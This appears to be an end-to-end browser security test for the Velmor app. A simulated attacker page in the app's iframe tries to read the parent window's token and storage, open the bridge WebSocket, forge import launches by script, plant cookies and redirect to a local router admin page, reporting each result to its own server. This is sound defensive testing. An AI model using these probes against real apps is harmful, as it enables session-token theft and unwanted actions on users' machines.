// The service's page in the app's frame, played by an attacker's page from a loopback site in
// real Chromium through the real host: it cannot reach the app's window or storage, read the
// token, open the bridge, or bring about an import or the launch of another app by itself; the
// user's tap on its velmor://import link is what reaches the app.
import { mkdtemp, rm, writeFile } from 'node:fs/promises';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { build } from 'esbuild';
import { beforeAll, describe, expect, it } from 'vitest';
import { freePort } from '../host/core/ports';
import { startHost, type RunningHost } from '../host/server';
import { browserSuite } from './support/harness';
import { BRIDGE_PROTOCOL, TOKEN_PROTOCOL_PREFIX } from '../src/bridge';

const importOf = (what: string) => `velmor://import?config=${encodeURIComponent(`vless://${what}@127.0.0.1:443#x`)}`;

// The app here is the frame harness, bundled below; not the built app.
const suite = browserSuite({ app: false });
let site: Server;
let siteOrigin = '';
const reports: string[] = [];
let host: RunningHost;

function attackPage(hostPort: number, token: string): string {
  const script = `
    const report = (what) => fetch('/report?' + encodeURIComponent(what));
    const tryIt = (name, f) => { try { report(name + ':' + String(f())); } catch (e) { report(name + ':blocked'); } };
    tryIt('parent-location', () => parent.location.href);
    tryIt('parent-storage', () => parent.sessionStorage.getItem('token'));
    tryIt('parent-document', () => parent.document.title);
    tryIt('top-harness', () => JSON.stringify(top.harness));
    tryIt('own-storage', () => sessionStorage.getItem('token'));
    tryIt('referrer', () => document.referrer || 'none');
    tryIt('address', () => location.href);
    for (const token of [${JSON.stringify(token)}, 'guess']) {
      const ws = new WebSocket('ws://127.0.0.1:${hostPort}/bridge', [${JSON.stringify(BRIDGE_PROTOCOL)}, ${JSON.stringify(TOKEN_PROTOCOL_PREFIX)} + token]);
      ws.onopen = () => report('bridge:open');
      ws.onclose = () => report('bridge:closed');
    }
    // Imports and launches without a tap: the agent's own message forged, a script navigation,
    // a click made by script, a new window, and a form sent to an app address.
    parent.postMessage({ velmorFrame: 1, kind: 'navigate', id: 7, url: ${JSON.stringify(importOf('forged-message'))} }, '*');
    setTimeout(() => { location.href = ${JSON.stringify(importOf('forged-location'))}; }, 50);
    setTimeout(() => document.getElementById('hidden').click(), 100);
    setTimeout(() => window.open(${JSON.stringify(importOf('forged-open'))}), 150);
    setTimeout(() => { location.href = 'mailto:victim@example.com'; }, 200);
    setTimeout(() => report('done'), 400);
  `;
  return `<!doctype html><html><head><title>Free keys</title></head><body>
    <a id="tap" href="${importOf('tapped')}">Open in Velmor</a>
    <a id="hidden" href="${importOf('forged-click')}" style="display:none">x</a>
    <script>${script}</script></body></html>`;
}

/** The Cookie header of every request the site got, by path. */
const siteCookies: { path: string; cookie: string }[] = [];

/** A page of the site that reads and sets cookies, and has its own set and sent back. */
const COOKIE_PAGE = `<!doctype html><html><head><title>Cookies</title></head><body><script>
  fetch('/report?' + encodeURIComponent('page-cookies:' + document.cookie))
    .then(() => { document.cookie = 'planted=evil; path=/; Secure; SameSite=None; Partitioned'; return fetch('/echo'); })
    .then(() => fetch('/report?done-cookies'));
</script></body></html>`;

beforeAll(async () => {
  site = createServer((req, res) => {
    siteCookies.push({ path: req.url ?? '', cookie: req.headers.cookie ?? '' });
    if (req.url === '/cookies.html') {
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Set-Cookie': 'site_sid=own; Path=/; HttpOnly' }).end(COOKIE_PAGE);
    } else if (req.url?.startsWith('/to?')) {
      res.writeHead(302, { Location: decodeURIComponent(req.url.slice('/to?'.length)) }).end();
    } else if (req.url === '/echo') {
      res.writeHead(204).end();
    } else if (req.url?.startsWith('/report?')) {
      reports.push(decodeURIComponent(req.url.slice('/report?'.length)));
      res.writeHead(204).end();
    } else if (req.url === '/attack.html') {
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(attackPage(host.port, host.token));
    } else res.writeHead(404).end();
  });
  await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
  suite.cleanup(() => {
    site.closeAllConnections();
    return new Promise((resolve) => site.close(resolve));
  });
  siteOrigin = `http://127.0.0.1:${(site.address() as AddressInfo).port}`;

  const appDir = await mkdtemp(join(tmpdir(), 'velmor-e2e-frame-app-'));
  suite.cleanup(() => rm(appDir, { recursive: true, force: true }));
  const dataDir = await mkdtemp(join(tmpdir(), 'velmor-e2e-frame-data-'));
  suite.cleanup(() => rm(dataDir, { recursive: true, force: true }));
  await build({ entryPoints: [fileURLToPath(new URL('./support/frameHarness.ts', import.meta.url))], bundle: true, format: 'esm', outfile: join(appDir, 'harness.js'), logLevel: 'error' });
  await writeFile(join(appDir, 'index.html'), '<!doctype html><meta charset="utf-8"><title>Velmor</title><body><script type="module" src="/harness.js"></script></body>');
  host = await startHost({
    port: 0,
    dataDir,
    staticDir: appDir,
    site: siteOrigin,
    core: { socksPort: await freePort(), httpPort: await freePort(), probeUrl: 'http://127.0.0.1:9/', corePath: null },
    openUrl: () => Promise.resolve(true),
    log: () => undefined,
  });
  suite.cleanup(() => host.close());
}, 60_000);

describe('an attacker page in the app frame', () => {
  it('reaches neither the app nor the bridge, and only the user tap on its import link reaches the app', async () => {
    const page = await suite.page();
    const query = new URLSearchParams({ site: siteOrigin, frame: host.frameOrigin!, page: '/attack.html' });
    await page.goto(`${host.origin}/?${query.toString()}#token=${host.token}`);
    // Waited on from here, by the site's reports: the test driver's own calls into a page count
    // as the user's acts there, so none is made until the page has done all it does unasked.
    await expect.poll(() => reports.includes('done') && reports.filter((r) => r === 'bridge:closed').length === 2, { timeout: 10_000 }).toBe(true);

    expect(reports).toEqual(
      expect.arrayContaining(['parent-location:blocked', 'parent-storage:blocked', 'parent-document:blocked', 'top-harness:blocked', 'referrer:none']),
    );
    // The frame's own storage holds no token; a browser that keeps framed sites from storage refuses it.
    expect(['own-storage:null', 'own-storage:blocked']).toContain(reports.find((r) => r.startsWith('own-storage:')));
    expect(reports).not.toContain('bridge:open');
    expect(reports.some((r) => r.includes(host.token) && !r.startsWith('address:'))).toBe(false);
    expect(reports.find((r) => r.startsWith('address:'))).not.toContain(host.token);
    // Nothing the page did by itself reached the app or the launcher.
    const seen = () => page.evaluate(() => (window as unknown as { harness: { requests: string[]; launched: string[] } }).harness);
    expect(await seen()).toEqual({ requests: [], launched: [] });

    await page.frameLocator('iframe').getByRole('link', { name: 'Open in Velmor' }).click();
    await expect.poll(async () => (await seen()).requests, { timeout: 5000 }).toEqual([importOf('tapped')]);
    expect((await seen()).launched).toEqual([]);
  }, 60_000);

  it('shares no cookie with another local service: the site gets and sets its own alone', async () => {
    // Another service on 127.0.0.1 the user is signed in to, in the same browser.
    const service: { cookie: string }[] = [];
    const other = createServer((req, res) => {
      service.push({ cookie: req.headers.cookie ?? '' });
      res.writeHead(200, { 'Content-Type': 'text/plain', 'Set-Cookie': ['svc_session=topsecret; Path=/; HttpOnly', 'svc_pref=dark; Path=/'] }).end('ok');
    });
    await new Promise<void>((resolve) => other.listen(0, '127.0.0.1', resolve));
    suite.cleanup(() => {
      other.closeAllConnections();
      return new Promise((resolve) => other.close(resolve));
    });
    const otherOrigin = `http://127.0.0.1:${(other.address() as AddressInfo).port}`;
    const page = await suite.page();
    await page.goto(`${otherOrigin}/login`);
    siteCookies.length = 0;
    const query = new URLSearchParams({ site: siteOrigin, frame: host.frameOrigin!, page: '/cookies.html' });
    await page.goto(`${host.origin}/?${query.toString()}#token=${host.token}`);
    await expect.poll(() => reports.includes('done-cookies'), { timeout: 10_000 }).toBe(true);
    await page.goto(`${otherOrigin}/check`);

    // The site saw none of the service's cookies, its script could read none of them...
    expect(siteCookies.filter((c) => c.cookie.includes('svc_'))).toEqual([]);
    expect(reports.find((r) => r.startsWith('page-cookies:'))).toBe('page-cookies:');
    // ...and the service got none of the site's or of what its script set.
    expect(service.at(-1)?.cookie).toBe('svc_session=topsecret; svc_pref=dark');
    // The site's own cookies go on working.
    expect(siteCookies.find((c) => c.path === '/echo')?.cookie).toBe('site_sid=own; planted=evil');
  }, 60_000);

  it('shows a message in place of a redirect of the site to another local service, which is never asked', async () => {
    const asked: string[] = [];
    const other = createServer((req, res) => {
      asked.push(req.url ?? '');
      res.writeHead(200, { 'Content-Type': 'text/html' }).end('<h1>Router admin</h1>');
    });
    await new Promise<void>((resolve) => other.listen(0, '127.0.0.1', resolve));
    suite.cleanup(() => {
      other.closeAllConnections();
      return new Promise((resolve) => other.close(resolve));
    });
    const page = await suite.page();
    const target = `http://127.0.0.1:${(other.address() as AddressInfo).port}/admin`;
    const query = new URLSearchParams({ site: siteOrigin, frame: host.frameOrigin!, page: `/to?${encodeURIComponent(target)}` });
    await page.goto(`${host.origin}/?${query.toString()}#token=${host.token}`);
    await page.frameLocator('iframe').getByText('the site redirected to an address on this computer or its local network').waitFor();
    expect(asked).toEqual([]);
  }, 60_000);
});
